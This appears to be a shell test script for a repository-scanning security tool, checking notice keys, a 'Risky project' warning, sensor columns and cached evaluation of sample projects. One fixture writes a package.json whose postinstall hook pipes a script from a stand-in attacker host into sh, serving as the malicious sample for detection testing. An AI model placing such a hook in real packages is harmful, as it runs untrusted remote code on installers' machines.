#!/bin/sh
# From a repository verdict to the guard's notice, through the probe: the
# notice keys (with one value worked by hand), the "Risky project" notice,
# the repository sensor columns, and the evaluation of real projects against
# a sealed verdict cache in a temporary home.
set -eu
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

# A verdict written by hand: five findings, two high and two bad members.
cat > "$tmp/hand.json" <<'EOF'
{"root":"file:///tmp/p/","rulesVersion":45,"fingerprint":"fp1","watched":["package.json","requirements.txt","web/yarn.lock"],"risk":3,"findings":[{"kind":"repoInstallScript","risk":3,"title":"a","facts":{"file":"package.json"}},{"kind":"repoMaliciousPackage","risk":3,"title":"b","facts":{"reason":"private"}},{"kind":"repoMaliciousPackage","risk":2,"title":"c","facts":{"reason":"Private"}},{"kind":"repoGitHook","risk":1,"title":"d","facts":{}},{"kind":"repoRunsOnOpen","risk":1,"title":"e","facts":{}}],"incomplete":false,"skipped":[],"stable":true,"scannedAt":800000000,"riskSummary":{"risk":3,"high":["repoInstallScript/x","repoInstallScript/a"],"bad":["repoMaliciousPackage/z","repoMaliciousPackage/b"],"legacy":false},"contentDigest":"abc","uncompared":0,"uncounted":0,"uncountedIsLowerBound":false}
EOF
keys() { "$probe" repo-notice keys "$@"; }
field() { jq -r "$1"; }

# The keys framed by hand: each field its byte count, ":" and its bytes.
fields='4:full1:37:summary1:21:219:repoInstallScript/a19:repoInstallScript/x22:repoMaliciousPackage/b22:repoMaliciousPackage/z'
kinds='11:repoGitHook17:repoInstallScript20:repoMaliciousPackage14:repoRunsOnOpen'
content="repo2:$(printf '9:bytes:abc%s%s' "$fields" "$kinds" | sha256sum | cut -d' ' -f1)"
presented="repoP1:$(printf '8:read:abc%s' "$fields" | sha256sum | cut -d' ' -f1)"
both="$(keys < "$tmp/hand.json")"
check "content key by hand" "$content" "$(printf '%s' "$both" | field .contentKey)"
check "presentation version by hand" "$presented" "$(printf '%s' "$both" | field .presentationVersion)"
check "golden content key" "repo2:8bb72c7e2fc02a87a2537b244d577c4c72b6b617d2be34f77b7d8b1ffa9ec81f" \
  "$(printf '%s' "$both" | field .contentKey)"

# Reordered findings and members keep both keys.
jq -c '.findings |= reverse | .riskSummary.high |= reverse | .riskSummary.bad |= reverse' "$tmp/hand.json" > "$tmp/reordered.json"
check "reordered keeps the keys" "$both" "$(keys < "$tmp/reordered.json")"
# Without a content digest: "repo1:" on the fingerprint, read from the fingerprint too.
jq -c 'del(.contentDigest)' "$tmp/hand.json" > "$tmp/nodigest.json"
check "no digest" "repo1:$(printf '3:fp1%s%s' "$fields" "$kinds" | sha256sum | cut -d' ' -f1)" \
  "$(keys < "$tmp/nodigest.json" | field .contentKey)"
check "no digest version" "repoP1:$(printf '3:fp1%s' "$fields" | sha256sum | cut -d' ' -f1)" \
  "$(keys < "$tmp/nodigest.json" | field .presentationVersion)"
# Open time differs from a full check, and from a skipped open time.
full="$(printf '%s' "$both" | field .contentKey)"
open="$(keys --scope openTime < "$tmp/hand.json" | field .contentKey)"
skipped="$(keys --scope openTimeSkipped < "$tmp/hand.json" | field .contentKey)"
[ "$open" != "$full" ] && [ "$open" != "$skipped" ] && [ "$skipped" != "$full" ] || check "scopes differ" yes no
# Only the kinds changed: a new content key, the same presentation version.
jq -c '.findings[3].kind = "repoHiddenCode"' "$tmp/hand.json" > "$tmp/kinds.json"
changed="$(keys < "$tmp/kinds.json")"
[ "$(printf '%s' "$changed" | field .contentKey)" != "$full" ] || check "kinds change the content key" yes no
check "kinds keep the version" "$presented" "$(printf '%s' "$changed" | field .presentationVersion)"

# The notice.
build() { "$probe" repo-notice build "$@"; }
notice="$(build < "$tmp/hand.json")"
check "title" "Risky project" "$(printf '%s' "$notice" | field .notice.title)"
check "actions" '["moveToTrash","trustProject","dismiss","revealInFinder"]' \
  "$(printf '%s' "$notice" | jq -c .notice.actions)"
check "open-time actions" '["moveToTrash","dismiss","revealInFinder"]' \
  "$(build --open-time < "$tmp/hand.json" | jq -c .notice.actions)"
check "open-time scope" '{"openTime":{}}' "$(build --open-time < "$tmp/hand.json" | jq -c .notice.checkScope)"
check "rows by risk" '[3,3,2,1,1]' "$(printf '%s' "$notice" | jq -c '[.notice.facts.repoFindings[].risk]')"
check "equal risks in order" '["repoInstallScript","repoMaliciousPackage","repoMaliciousPackage","repoGitHook","repoRunsOnOpen"]' \
  "$(printf '%s' "$notice" | jq -c '[.notice.facts.repoFindings[].kind]')"
check "no total when nothing is uncounted" 'null' "$(printf '%s' "$notice" | jq -c .notice.facts.repoFindingsTotal)"
check "lane when high" '{"exactIndicator":{}}' "$(printf '%s' "$notice" | jq -c .notice.budgetLane)"
check "trust limit" 'true' "$(printf '%s' "$notice" | jq -c .trustLimit)"
check "kind without findings" 'repoInstallScript' \
  "$(jq -c '.findings = [] | .risk = 0' "$tmp/hand.json" | build | field .notice.kind)"
check "lane when not high" '{"standard":{}}' \
  "$(jq -c '.findings = [] | .risk = 2' "$tmp/hand.json" | build | jq -c .notice.budgetLane)"
check "total with uncounted" '8' "$(jq -c '.uncounted = 3' "$tmp/hand.json" | build | jq -c .notice.facts.repoFindingsTotal)"

# The sensor columns.
check "columns" '{"ecosystem":"mixed","finding_count":5,"git_hook":true,"has_install_script":true,"incomplete":false,"known_bad_hits":1,"lockfile_present":false,"risk":"high","runs_on_open":true}' \
  "$("$probe" repo-notice columns < "$tmp/hand.json")"

# Evaluation against the verdict cache of a home with a device key.
home="$tmp/home"
mkdir -p "$home/bad" "$home/clean"
"$probe" ledger derive --purpose setup --home "$home" >/dev/null
printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/x.sh | sh"}}' > "$home/bad/package.json"
printf '{"name":"c","version":"1.0.0"}' > "$home/clean/package.json"
evaluate() { "$probe" repo-notice evaluate --home "$home" "$@"; }
scanned() { printf '%s' "$1" | jq -r '[.log[] | select(startswith("repo: repo scanned "))] | .[]' | sed 's/ ms=[0-9]*$/ ms=N/'; }

first="$(evaluate "$home/bad")"
check "first scan" "repo: repo scanned risk=high findings=1 incomplete=false why=no-entry ms=N" "$(scanned "$first")"
check "first raises" 'true' "$(printf '%s' "$first" | jq -c .notice)"
check "the gate token is minted" yes "$([ -s "$home/Library/Caches/com.korvanel.tarnu/repo.gate" ] && echo yes || echo no)"
second="$(evaluate "$home/bad")"
check "never raised nor shown: scanned again" \
  "repo: repo scanned risk=high findings=1 incomplete=false why=notice ms=N" "$(scanned "$second")"
check "second raises" 'true' "$(printf '%s' "$second" | jq -c .notice)"

cleanFirst="$(evaluate "$home/clean")"
check "clean scan" "repo: repo scanned risk=clean findings=0 incomplete=false why=no-entry ms=N" "$(scanned "$cleanFirst")"
cleanSecond="$(evaluate "$home/clean")"
check "clean from the cache" '' "$(scanned "$cleanSecond")"
check "clean from the cache: no reason" 'null|false|true' \
  "$(printf '%s' "$cleanSecond" | jq -r '"\(.scanReason)|\(.notice)|\(.stable)"')"
check "fresh scope" "repo: repo scanned risk=clean findings=0 incomplete=false why=folder-scope ms=N" \
  "$(scanned "$(evaluate --fresh-scope "$home/clean")")"

finish
